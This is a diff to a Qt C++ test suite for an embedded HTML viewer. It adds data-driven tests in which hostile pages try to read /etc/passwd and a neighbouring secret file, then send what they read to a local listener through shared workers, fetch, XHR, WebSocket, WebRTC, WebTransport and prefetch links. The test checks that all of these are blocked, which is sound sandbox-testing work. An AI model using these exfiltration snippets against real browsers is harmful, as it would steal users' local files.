@@ -9,12 +9,15 @@
 #include <QImage>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QNetworkDatagram>
 #include <QSignalSpy>
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QUdpSocket>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 
 #include <memory>
@@ -22,6 +25,7 @@
 #include <unistd.h>
 
 using bf::ui::CHtml_ie;
+using bf::ui::PageScripts;
 
 namespace {
 
@@ -73,8 +77,9 @@ QString ColouredPage()
         .arg(kPageColour.name());
 }
 
-/// The result of a script in the page, waited for.
-QVariant RunScript(QWebEngineView* view, const QString& script)
+/// The result of a script in the page, waited for. The page's own world sees its scripts'
+/// variables but runs nothing while its scripts are off; the test's world reads the page always.
+QVariant RunScript(QWebEngineView* view, const QString& script, quint32 world = QWebEngineScript::MainWorld)
 {
     struct Answer
     {
@@ -82,7 +87,7 @@ QVariant RunScript(QWebEngineView* view, const QString& script)
         QVariant value;
     };
     auto answer = std::make_shared<Answer>();
-    view->page()->runJavaScript(script, [answer](const QVariant& value) {
+    view->page()->runJavaScript(script, world, [answer](const QVariant& value) {
         answer->value = value;
         answer->done = true;
     });
@@ -122,7 +127,8 @@ Loaded WaitForLoad(QSignalSpy& loads)
 class ShownBrowser
 {
 public:
-    explicit ShownBrowser(QSize size) : m_loads(m_browser.View(), &QWebEngineView::loadFinished)
+    explicit ShownBrowser(QSize size, PageScripts scripts = PageScripts::Off)
+        : m_browser(nullptr, scripts), m_loads(m_browser.View(), &QWebEngineView::loadFinished)
     {
         m_browser.resize(size);
         m_browser.show();
@@ -144,7 +150,7 @@ private:
     QSignalSpy m_loads;
 };
 
-/// Counts the connections that reach a local server.
+/// Counts the connections and the datagrams that reach a local server.
 class Listener
 {
 public:
@@ -157,16 +163,26 @@ public:
                 socket->deleteLater();
             }
         });
+        QVERIFY(m_udp.bind(QHostAddress::LocalHost, 0));
+        QObject::connect(&m_udp, &QUdpSocket::readyRead, [this] {
+            while (m_udp.hasPendingDatagrams()) {
+                m_udp.receiveDatagram();
+                ++m_datagrams;
+            }
+        });
     }
 
     QString Url(const QString& scheme = QStringLiteral("http")) const
     {
         return QStringLiteral("%1://127.0.0.1:%2").arg(scheme).arg(m_server.serverPort());
     }
+    quint16 TcpPort() const { return m_server.serverPort(); }
+    quint16 UdpPort() const { return m_udp.localPort(); }
     int Count() const { return m_count; }
+    int Datagrams() const { return m_datagrams; }
 
-    /// Connects once from here and waits until the server has seen it: the server works, and
-    /// whatever reached it before has been counted.
+    /// Connects once from here, and sends one datagram, and waits until the server has seen
+    /// both: the server works, and whatever reached it before has been counted.
     void CheckReachable()
     {
         const int before = m_count;
@@ -175,12 +191,54 @@ public:
         QVERIFY(probe.waitForConnected(kLoadWaitMs));
         QTRY_VERIFY_WITH_TIMEOUT(m_count > before, kLoadWaitMs);
         --m_count;
+        const int datagramsBefore = m_datagrams;
+        QUdpSocket sender;
+        QCOMPARE(sender.writeDatagram("probe", QHostAddress::LocalHost, m_udp.localPort()), qint64(5));
+        QTRY_VERIFY_WITH_TIMEOUT(m_datagrams > datagramsBefore, kLoadWaitMs);
+        --m_datagrams;
     }
 
 private:
     QTcpServer m_server;
+    QUdpSocket m_udp;
     int m_count = 0;
+    int m_datagrams = 0;
 };
+
+/// A shared worker's script that reads a file of the system and a file beside the site, and
+/// tries to send what it read to the listener; it answers "leaked" if anything got out.
+const char kLeakingWorker[] =
+    "onconnect=function(e){var p=e.ports[0];var r='blocked';"
+    "function read(u){try{var x=new XMLHttpRequest();x.open('GET',u,false);x.send();"
+    "if(x.responseText.length>0)r='leaked';}catch(err){}}"
+    "read('file:///etc/passwd');read('%FAR%');"
+    "try{fetch('http://127.0.0.1:%TCP%/fetch').then(function(){p.postMessage('leaked');},function(){});}catch(err){}"
+    "try{var s=new WebSocket('ws://127.0.0.1:%TCP%/leak');"
+    "s.onopen=function(){s.send(r);p.postMessage('leaked');};s.onerror=function(){p.postMessage(r);};}"
+    "catch(err){p.postMessage(r);}};";
+
+/// A page that runs `attempt` and then puts in its title "done:" and what each of `keys`
+/// found ("leaked" when something got out); its title stays "page" if its scripts never run,
+/// and becomes "ran" as soon as they do.
+QString EscapingPage(const QString& head, const QString& attempt, const QStringList& keys)
+{
+    return QStringLiteral(
+               "<!doctype html><html><head><title>page</title>%1</head><body><p>page</p>"
+               "<script type=\"text/plain\" id=\"worker\">%2</script><script>"
+               "document.title='ran';var results={},keys=%3,finished=false;"
+               "function finish(){if(!finished){finished=true;document.title='done:'+JSON.stringify(results);}}"
+               "function put(k,v){if(!(k in results))results[k]=String(v);"
+               "if(keys.every(function(w){return w in results;}))finish();}"
+               "setTimeout(finish,8000);"
+               "try{%4}catch(e){keys.forEach(function(k){put(k,'blocked:'+e.name);});}"
+               "if(keys.length==0)finish();"
+               "</script></body></html>")
+        .arg(head, QString::fromLatin1(kLeakingWorker),
+             QStringLiteral("['%1']")
+                 .arg(keys.join(QStringLiteral("','")))
+                 .replace(QStringLiteral("['']"), QStringLiteral("[]")),
+             attempt);
+}
 
 } // namespace
 
@@ -193,6 +251,8 @@ private slots:
     void rendersTheFile();
     void reachesOnlyItsFolderTree();
     void staysOnItsFileAndOpensNoWindows();
+    void pagesReachNoHostAndNoOtherFile_data();
+    void pagesReachNoHostAndNoOtherFile();
     void missingPathsDoNotBreakIt();
     void zeroGeometryHidesIt();
 };
@@ -213,7 +273,9 @@ void tst_CHtml_ie::rendersTheFile()
     QCOMPARE(browser.Load(sites.Local(QStringLiteral("site/page.html"))), Loaded::Ok);
     QCOMPARE(browser.View()->url(), QUrl::fromLocalFile(sites.Path(QStringLiteral("site/page.html"))));
     QTRY_COMPARE_WITH_TIMEOUT(ShownColour(*browser), kPageColour, kLoadWaitMs);
-    QCOMPARE(RunScript(browser.View(), QStringLiteral("document.body.textContent")).toString(), QStringLiteral("page"));
+    QCOMPARE(RunScript(browser.View(), QStringLiteral("document.body.textContent"), QWebEngineScript::ApplicationWorld)
+                 .toString(),
+             QStringLiteral("page"));
 }
 
 void tst_CHtml_ie::reachesOnlyItsFolderTree()
@@ -259,7 +321,7 @@ void tst_CHtml_ie::reachesOnlyItsFolderTree()
                    "</script></body></html>")
                    .arg(net, server.Url(QStringLiteral("ws"))));
 
-    ShownBrowser browser(QSize(400, 300));
+    ShownBrowser browser(QSize(400, 300), PageScripts::On);
     QCOMPARE(browser.Load(sites.Local(QStringLiteral("site/page.html"))), Loaded::Ok);
 
     const QString settled = QStringLiteral("Array.from(document.images).every(function(i){return i.complete;})"
@@ -309,7 +371,7 @@ void tst_CHtml_ie::staysOnItsFileAndOpensNoWindows()
     sites.File(QStringLiteral("outside/far.html"), ColouredPage());
     const QUrl pageUrl = QUrl::fromLocalFile(sites.Path(QStringLiteral("site/page.html")));
 
-    ShownBrowser browser(QSize(240, 160));
+    ShownBrowser browser(QSize(240, 160), PageScripts::On);
     QCOMPARE(browser.Load(sites.Local(QStringLiteral("site/page.html"))), Loaded::Ok);
 
     const QStringList attempts{
@@ -336,6 +398,141 @@ void tst_CHtml_ie::staysOnItsFileAndOpensNoWindows()
     // Asked to, it loads another file and stays there.
     QCOMPARE(browser.Load(sites.Local(QStringLiteral("site/other.html"))), Loaded::Ok);
     QCOMPARE(browser.View()->url(), QUrl::fromLocalFile(sites.Path(QStringLiteral("site/other.html"))));
+}
+
+void tst_CHtml_ie::pagesReachNoHostAndNoOtherFile_data()
+{
+    QTest::addColumn<QString>("head");
+    QTest::addColumn<QString>("attempt");
+    QTest::addColumn<QStringList>("keys");
+    QTest::addColumn<QString>("switchedOff");
+    QTest::addColumn<bool>("scripts");
+
+    struct Path
+    {
+        const char* name;
+        QString head;
+        QString attempt;
+        QStringList keys;
+        QString switchedOff; ///< an interface that does not exist for a page, if any
+    };
+    const Path paths[] = {
+        {"shared worker from a blob",
+         {},
+         QStringLiteral("var w=new SharedWorker(URL.createObjectURL(new Blob("
+                        "[document.getElementById('worker').textContent])));"
+                        "w.onerror=function(){put('worker','blocked');};"
+                        "w.port.onmessage=function(e){put('worker',e.data);};w.port.start();"),
+         {QStringLiteral("worker")},
+         QStringLiteral("SharedWorker")},
+        {"shared worker beside the page",
+         {},
+         QStringLiteral("var w=new SharedWorker('shared.js');w.onerror=function(){put('worker','blocked');};"
+                        "w.port.onmessage=function(e){put('worker',e.data);};w.port.start();"),
+         {QStringLiteral("worker")},
+         QStringLiteral("SharedWorker")},
+        {"WebRTC",
+         {},
+         QStringLiteral(
+             "var pc=new RTCPeerConnection({iceServers:[{urls:['stun:127.0.0.1:%UDP%','stun:localhost:%UDP%']},"
+             "{urls:['turn:127.0.0.1:%UDP%?transport=udp','turn:127.0.0.1:%TCP%?transport=tcp',"
+             "'turn:localhost:%TCP%?transport=tcp'],username:'leak',credential:'leak'}]});"
+             "pc.createDataChannel('leak');"
+             "pc.onicegatheringstatechange=function(){if(pc.iceGatheringState=='complete')put('gathered','yes');};"
+             "pc.createOffer().then(function(o){return pc.setLocalDescription(o);}).then(function(){"
+             "return pc.setRemoteDescription({type:'answer',"
+             "sdp:pc.localDescription.sdp.replace(/a=setup:actpass/g,'a=setup:active')});}).then(function(){"
+             "return pc.addIceCandidate({candidate:'candidate:1 1 udp 2122260223 127.0.0.1 %UDP% typ host',"
+             "sdpMid:'0',sdpMLineIndex:0});}).then(function(){setTimeout(function(){put('checks','sent');},2000);},"
+             "function(e){put('checks','failed:'+e.name);});"),
+         {QStringLiteral("gathered"), QStringLiteral("checks")},
+         {}},
+        {"WebTransport",
+         {},
+         QStringLiteral("function wt(k,u){var t=new WebTransport(u);t.closed.catch(function(){});"
+                        "t.ready.then(function(){put(k,'leaked');},function(){put(k,'blocked');});}"
+                        "wt('address','https://127.0.0.1:%UDP%/leak');wt('name','https://localhost:%UDP%/leak');"),
+         {QStringLiteral("address"), QStringLiteral("name")},
+         QStringLiteral("WebTransport")},
+        {"fetch and XHR",
+         {},
+         QStringLiteral(
+             "function get(k,u){fetch(u).then(function(r){return r.text();}).then("
+             "function(t){put(k,t.length>0?'leaked':'empty');},function(){put(k,'blocked');});}"
+             "function xhr(k,u){try{var r=new XMLHttpRequest();"
+             "r.onload=function(){put(k,r.responseText.length>0?'leaked':'empty');};"
+             "r.onerror=function(){put(k,'blocked');};r.open('GET',u);r.send();}"
+             "catch(e){put(k,'blocked');}}"
+             "get('fetchSystem','file:///etc/passwd');xhr('xhrSystem','file:///etc/passwd');"
+             "get('fetchOutside','../outside/secret.txt');xhr('xhrOutside','%FAR%');"
+             "get('fetchAddress','http://127.0.0.1:%TCP%/leak');xhr('xhrName','http://localhost:%TCP%/leak');"),
+         {QStringLiteral("fetchSystem"), QStringLiteral("xhrSystem"), QStringLiteral("fetchOutside"),
+          QStringLiteral("xhrOutside"), QStringLiteral("fetchAddress"), QStringLiteral("xhrName")},
+         {}},
+        {"WebSocket",
+         {},
+         QStringLiteral("function ws(k,u){var s=new WebSocket(u);s.onopen=function(){s.send('leak');put(k,'leaked');};"
+                        "s.onerror=function(){put(k,'blocked');};}"
+                        "ws('address','ws://127.0.0.1:%TCP%/leak');ws('name','ws://localhost:%TCP%/leak');"),
+         {QStringLiteral("address"), QStringLiteral("name")},
+         {}},
+        {"preconnect and prefetch",
+         QStringLiteral("<link rel=preconnect href=\"http://127.0.0.1:%TCP%\">"
+                        "<link rel=preconnect href=\"http://localhost:%TCP%\">"
+                        "<link rel=dns-prefetch href=\"http://localhost:%TCP%\">"
+                        "<link rel=prefetch href=\"http://127.0.0.1:%TCP%/prefetch\">"),
+         {},
+         {},
+         {}},
+    };
+    for (const Path& path : paths) {
+        for (const bool scripts : {false, true}) {
+            QTest::addRow("%s, scripts %s", path.name, scripts ? "on" : "off")
+                << path.head << path.attempt << path.keys << path.switchedOff << scripts;
+        }
+    }
+}
+
+void tst_CHtml_ie::pagesReachNoHostAndNoOtherFile()
+{
+    QFETCH(QString, head);
+    QFETCH(QString, attempt);
+    QFETCH(QStringList, keys);
+    QFETCH(QString, switchedOff);
+    QFETCH(bool, scripts);
+
+    Sites sites;
+    Listener server;
+    sites.File(QStringLiteral("outside/secret.txt"), QStringLiteral("secret"));
+    const auto fill = [&](QString text) {
+        return text.replace(QStringLiteral("%TCP%"), QString::number(server.TcpPort()))
+            .replace(QStringLiteral("%UDP%"), QString::number(server.UdpPort()))
+            .replace(QStringLiteral("%FAR%"),
+                     QUrl::fromLocalFile(sites.Path(QStringLiteral("outside/secret.txt"))).toString());
+    };
+    sites.File(QStringLiteral("site/shared.js"), fill(QString::fromLatin1(kLeakingWorker)));
+    sites.File(QStringLiteral("site/page.html"), fill(EscapingPage(head, attempt, keys)));
+
+    ShownBrowser browser(QSize(240, 160), scripts ? PageScripts::On : PageScripts::Off);
+    QCOMPARE(browser.Load(sites.Local(QStringLiteral("site/page.html"))), Loaded::Ok);
+    if (scripts) {
+        // The page tells when each attempt has ended, or at the latest after its own few seconds.
+        QTRY_VERIFY_WITH_TIMEOUT(browser.View()->title().startsWith(QStringLiteral("done:")), kLoadWaitMs);
+        QVERIFY2(!browser.View()->title().contains(QStringLiteral("leaked")), qPrintable(browser.View()->title()));
+        if (!switchedOff.isEmpty()) {
+            QCOMPARE(RunScript(browser.View(), QStringLiteral("typeof ") + switchedOff).toString(),
+                     QStringLiteral("undefined"));
+        }
+    } else {
+        // The page has loaded, so its first script line would have run: none did, and nothing
+        // else can have started one.
+        QCOMPARE(
+            RunScript(browser.View(), QStringLiteral("document.title"), QWebEngineScript::ApplicationWorld).toString(),
+            QStringLiteral("page"));
+    }
+    server.CheckReachable();
+    QCOMPARE(server.Count(), 0);
+    QCOMPARE(server.Datagrams(), 0);
 }
 
 void tst_CHtml_ie::missingPathsDoNotBreakIt()
@@ -391,7 +588,8 @@ void tst_CHtml_ie::zeroGeometryHidesIt()
     browser->setGeometry(5, 5, 150, 100);
     QVERIFY(browser->View()->isVisible());
     QTRY_COMPARE_WITH_TIMEOUT(ShownColour(*browser), kPageColour, kLoadWaitMs);
-    QCOMPARE(RunScript(browser->View(), QStringLiteral("document.body.textContent")).toString(),
+    QCOMPARE(RunScript(browser->View(), QStringLiteral("document.body.textContent"), QWebEngineScript::ApplicationWorld)
+                 .toString(),
              QStringLiteral("page"));
 }
 
